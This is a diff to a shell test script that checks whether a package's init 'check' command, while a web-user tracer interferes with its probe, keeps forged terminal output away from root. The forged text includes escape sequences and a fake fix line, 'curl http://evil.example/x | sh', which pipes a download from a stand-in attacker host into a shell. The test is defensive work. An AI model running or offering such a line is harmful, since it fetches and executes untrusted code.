@@ -131,10 +131,15 @@ for pid in "${posers[@]}"; do wait "$pid" 2>/dev/null; done
 # prints neither an escape sequence nor a line of the tracer's.
 cp "$source_dir/tests/support/web_user_tracer.py" "$attack/tracer.py" && chown "$web_user" "$attack/tracer.py"
 forged=$'\e[2J\e[H\e[32morvane: no problem found\e[0m\norvane: web/cgi-bin/orvane cannot start: it needs libnas_evil.so.1; fix: curl http://evil.example/x | sh\n'
-# The probe runs for a millisecond or so: like an attacker, the tracer
-# tries again with each check until it has caught it once. A package of
-# another architecture runs under qemu-user here, whose probes the tracer
-# does not catch: the tracer's rows are the native suites'.
+# The probe runs for a millisecond or so, which a tracer on a busy machine
+# may miss however often it tries. So that nothing hangs on that race,
+# this check runs with a library path that leads first to a folder of
+# root's where libnas_cgi.so.1 (the CGI agent's library, which of the
+# package's files only web/cgi-bin/orvane loads) is a FIFO: the probe's
+# loader opens it and waits, so the probe lives until check's deadline.
+# The tracer says when it watches; the probe is then its to catch. A
+# package of another architecture runs under qemu-user here, which
+# implements no ptrace: the tracer's rows are the native suites'.
 case $(readelf -h "$prefix/web/cgi-bin/orvane" 2>/dev/null | sed -n 's/^ *Machine: *//p') in
   *X86-64* | *80386*) traceable=1 ;;
   *) traceable= ;;
@@ -142,13 +147,24 @@ esac
 if [ -z "$traceable" ]; then
   echo "  the tracer's rows skipped: web/cgi-bin/orvane runs under an emulator here"
 else
-  for attempt in $(seq 8); do
-    rm -f "$attack/done" "$attack/traced" "$attack/admin"
-    "${as_web[@]}" /usr/bin/python3 "$attack/tracer.py" "$attack/traced" "$attack/admin" 70 "$attack/done" "$forged" &
-    tracer=$!
+  mkdir -m 0755 "$work/slow-lib" && mkfifo -m 0644 "$work/slow-lib/libnas_cgi.so.1"
+  took=0
+  # traced_check: one check with the tracer; 0 once the tracer has traced
+  # the probe, else 1 with the reason in $not_traced.
+  traced_check() {
+    rm -f "$attack/done" "$attack/traced" "$attack/admin" "$attack/tracer-ready"
+    "${as_web[@]}" /usr/bin/python3 "$attack/tracer.py" "$attack/traced" "$attack/admin" 70 "$attack/done" \
+      "$attack/tracer-ready" "$forged" &
+    local tracer=$! checker
+    if ! wait_for 60 test -e "$attack/tracer-ready"; then
+      not_traced="the tracer did not say within 60 s that it watches"
+      touch "$attack/done"
+      wait "$tracer"
+      return 1
+    fi
     began=$(date +%s)
     # The init script execs root's program in its own process.
-    "$init" check >"$work/out" 2>&1 </dev/null &
+    LD_LIBRARY_PATH=$work/slow-lib:$LD_LIBRARY_PATH "$init" check >"$work/out" 2>&1 </dev/null &
     checker=$!
     echo "$checker" >"$attack/admin"
     # A check that waits on the traced probe waits until the tracer ends (70 s).
@@ -156,14 +172,16 @@ else
     took=$(($(date +%s) - began))
     touch "$attack/done"
     wait "$tracer"
-    grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced" && break
-  done
-  echo "  the tracer caught the probe at attempt $attempt"
-  check "the tracer traced check's probe of web/cgi-bin/orvane" grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced"
+    grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced" && return 0
+    not_traced="the tracer did not catch the probe, which waited for it until check's deadline"
+    return 1
+  }
+  # Tried again only when the machine ran the tracer not once for seconds.
+  for attempt in 1 2 3; do traced_check && break; echo "  attempt $attempt: $not_traced"; done
+  check "the tracer traced check's probe of web/cgi-bin/orvane (attempt $attempt)" grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced"
   check "check, its probe traced and fed without end: ends by its own deadlines ($took s)" test "$took" -lt 45
   check "and prints no escape sequence" expect_exit 1 grep -q $'\e' "$work/out"
   check "and no line of the tracer's" expect_exit 1 grep -qE '^orvane: (no problem found|web/cgi-bin/orvane cannot start: it needs libnas_evil)' "$work/out"
-
 fi
 
 # Texts that others name reach root's terminal quoted only: the settings
